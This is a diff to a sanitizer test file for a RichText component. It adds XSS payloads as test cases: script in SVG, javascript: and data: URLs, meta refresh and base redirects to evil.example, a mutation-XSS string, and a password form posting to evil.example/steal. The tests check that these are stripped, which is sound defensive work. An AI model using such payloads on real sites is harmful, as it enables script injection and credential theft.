@@ -30,14 +30,41 @@ describe('RichText', () => {
     ['an svg with a handler', '<svg><animate onbegin="window.hacked=1" attributeName="x"/></svg>'],
     ['an iframe', '<iframe src="javascript:window.hacked=1"></iframe>'],
     ['a style element that would restyle the app', '<style>body{display:none}</style><p>a</p>'],
+    ['a script inside svg', '<svg><script>window.hacked = 1</script></svg>'],
+    ['an object and an embed', '<object data="javascript:window.hacked=1"></object><embed src="javascript:window.hacked=1">'],
+    ['a data: link to a page', '<a href="data:text/html,<script>window.hacked=1</script>">a</a>'],
+    [
+      'a meta refresh and a base address',
+      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
+    ],
+    ['markup that mutates into a handler once parsed', '<math><mtext><table><mglyph><style><img src=x onerror="window.hacked=1">'],
+    [
+      'a form that would post what is typed elsewhere',
+      '<form action="https://evil.example/steal" method="post"><p>请输入密码</p><input name="pwd" type="password"><button>提交</button></form>',
+    ],
+    [
+      'lone controls tied to a form elsewhere',
+      '<input form="f" formaction="https://evil.example"><button formaction="https://evil.example">go</button>',
+    ],
+    ['a text area, a choice list and a field set', '<fieldset><textarea>a</textarea><select><option>b</option></select></fieldset>'],
   ])('drops %s', (_, html) => {
     const el = render(html)
-    expect(el.querySelectorAll('script, style, iframe')).toHaveLength(0)
+    expect(
+      el.querySelectorAll('script, style, iframe, object, embed, meta, base, form, input, button, textarea, select, fieldset'),
+    ).toHaveLength(0)
     const all = [...el.querySelectorAll('*')]
     expect(all.flatMap((node) => [...node.attributes].map((a) => a.name)).filter((name) => name.startsWith('on'))).toEqual([])
-    const addresses = all.flatMap((node) => ['href', 'src', 'xlink:href'].map((a) => node.getAttribute(a) ?? ''))
-    expect(addresses.filter((address) => /^\s*javascript:/i.test(address))).toEqual([])
+    const addresses = all.flatMap((node) =>
+      ['href', 'src', 'xlink:href', 'data', 'action', 'formaction'].map((a) => node.getAttribute(a) ?? ''),
+    )
+    expect(addresses.filter((address) => /^\s*(javascript|data):|evil/i.test(address))).toEqual([])
     expect((window as unknown as { hacked?: number }).hacked).toBeUndefined()
+  })
+
+  it('keeps the words of a dropped form', () => {
+    const el = render('<form action="https://evil.example"><p>请输入密码</p><label>密码<input name="pwd"></label></form>')
+    expect(el.textContent).toContain('请输入密码')
+    expect(el.querySelector('p')).not.toBeNull()
   })
 
   it('follows a new text when the prop changes', async () => {
